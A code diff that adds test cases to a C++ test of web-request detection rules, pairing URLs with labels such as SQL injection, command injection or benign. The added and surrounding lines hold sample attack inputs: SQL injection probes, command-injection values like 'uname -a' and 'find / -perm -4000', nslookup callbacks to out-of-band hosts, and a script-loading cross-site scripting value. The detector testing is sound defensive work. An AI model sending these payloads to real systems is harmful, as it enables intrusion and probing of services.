@@ -312,6 +312,15 @@ TEST(ExpressionRules, ShippedRulesNameTheInjectionClasses) {
       {"/search?q=%D1%81%D1%96%D0%BC'", "-"},  // a Ukrainian word typed up to its apostrophe
       {"/search?q=PIEDRA+P/AFILAR+8x2x1%22", "-"},
       {"/search?q=the+band's,+the+song", "-"},
+      {"/answers/search?q='%2BNSFTW%2B'", "SQL_Injection_Attempt"},
+      {"/laws/'%2BNSFTW%2B'/show", "SQL_Injection_Attempt"},
+      {"/news/search?page=2%20OR%20NS%3d%27ss&sort=department", "SQL_Injection_Attempt"},
+      {"/news/1188%20OR%20NS%3d%27ss/show", "SQL_Injection_Attempt"},
+      {"/assets/js'|||'/jquery.js", "SQL_Injection_Attempt"},
+      {"/laws/'%22$[].%3E/show", "SQL_Injection_Attempt"},
+      {"/%22/hyst/visual/main.js%22", "-"},
+      {"/Controller?json={\\%22a%22:\\%22test\\%22}", "-"},
+      {"/search?q=cats+or+dogs&lang=en", "-"},
       {"/search?q=%22'Tis+the+season%22", "-"},
       {"/export?sep=;", "-"},
       {"/contact?body=509%22%20src=%22http://x.example/exploit509.js", "Cross_Site_Scripting_Attack"},
@@ -324,6 +333,7 @@ TEST(ExpressionRules, ShippedRulesNameTheInjectionClasses) {
       // Commands: a command as the whole value, spelled with quotes, globs or Windows variables.
       {"/ping?host=uname+-a", "Command_Injection_Attempt"},
       {"/webappmon.exe?sel=%22255.255.255.255%20%26%20id%26%22", "Command_Injection_Attempt"},
+      {"/news?sort=nslookup%20%229hmpxwxk5m-44%22%22ov0.r87.me%22", "Command_Injection_Attempt"},
       {"/ping?host=df+-h", "Command_Injection_Attempt"},
       {"/ping?host=find+/+-perm+-4000", "Command_Injection_Attempt"},
       {"/?n=%0A&cmd=nslookup+x1.oast.pro&search=x", "Command_Injection_Attempt"},
